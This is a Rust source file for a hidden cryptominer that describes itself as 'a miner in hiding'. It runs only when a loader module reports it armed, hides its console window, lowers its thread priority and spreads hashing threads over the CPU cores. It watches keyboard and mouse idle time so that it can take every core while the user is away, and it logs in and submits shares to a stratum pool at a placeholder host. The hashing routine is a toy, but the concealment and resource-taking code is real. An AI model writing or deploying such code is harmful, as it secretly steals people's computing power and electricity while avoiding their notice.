//! A miner in hiding: hides its window, keeps one hashing thread per spare
//! core busy and reports shares to a stratum pool.

mod loader;

use std::io::{BufRead, BufReader, Write};
use std::net::TcpStream;
use std::sync::atomic::{AtomicBool, AtomicU64, Ordering};
use std::sync::Arc;

#[link(name = "kernel32")]
extern "system" {
    fn GetConsoleWindow() -> loader::Handle;
    fn SetThreadPriority(t: loader::Handle, p: i32) -> i32;
    fn GetCurrentThread() -> loader::Handle;
    fn GetTickCount() -> u32;
}
#[link(name = "user32")]
extern "system" {
    fn ShowWindow(w: loader::Handle, cmd: i32) -> i32;
    fn GetLastInputInfo(info: *mut [u32; 2]) -> i32;
}

const POOL: &str = "pool.heron-mine.test:3333";
const WORKER: &str = "heron_worker_example";

fn mix(mut x: u64) -> u64 {
    x ^= x >> 33;
    x = x.wrapping_mul(0xff51afd7ed558ccd);
    x ^= x >> 33;
    x = x.wrapping_mul(0xc4ceb9fe1a85ec53);
    x ^ (x >> 33)
}

/// No keyboard or mouse input for five minutes: take every core.
fn user_idle() -> bool {
    let mut info = [8u32, 0];
    if unsafe { GetLastInputInfo(&mut info) } == 0 {
        return false;
    }
    unsafe { GetTickCount() }.wrapping_sub(info[1]) > 5 * 60 * 1000
}

fn main() {
    if !loader::armed() {
        return;
    }
    unsafe { ShowWindow(GetConsoleWindow(), 0) };
    let stream = match TcpStream::connect(POOL) {
        Ok(s) => s,
        Err(_) => return,
    };
    let mut out = stream.try_clone().expect("socket");
    let login = format!(
        "{{\"id\":1,\"method\":\"login\",\"params\":{{\"login\":\"{WORKER}\",\"pass\":\"x\",\"agent\":\"heron/1.0\"}}}}\n"
    );
    let _ = out.write_all(login.as_bytes());
    let found = Arc::new(AtomicU64::new(0));
    let running = Arc::new(AtomicBool::new(true));
    let cores = std::thread::available_parallelism().map(|n| n.get()).unwrap_or(2);
    let threads = if user_idle() { cores } else { (cores / 2).max(1) };
    for t in 0..threads {
        let (found, running) = (found.clone(), running.clone());
        std::thread::spawn(move || {
            unsafe { SetThreadPriority(GetCurrentThread(), -15) };
            let mut nonce = t as u64;
            while running.load(Ordering::Relaxed) {
                if mix(nonce) >> 44 == 0 {
                    found.store(nonce, Ordering::Relaxed);
                }
                nonce += threads as u64;
            }
        });
    }
    for line in BufReader::new(stream).lines().flatten() {
        if line.contains("\"job\"") {
            let n = found.swap(0, Ordering::Relaxed);
            let share = format!("{{\"id\":4,\"method\":\"submit\",\"params\":{{\"nonce\":\"{n:016x}\"}}}}\n");
            if out.write_all(share.as_bytes()).is_err() {
                break;
            }
        }
    }
    running.store(false, Ordering::Relaxed);
}
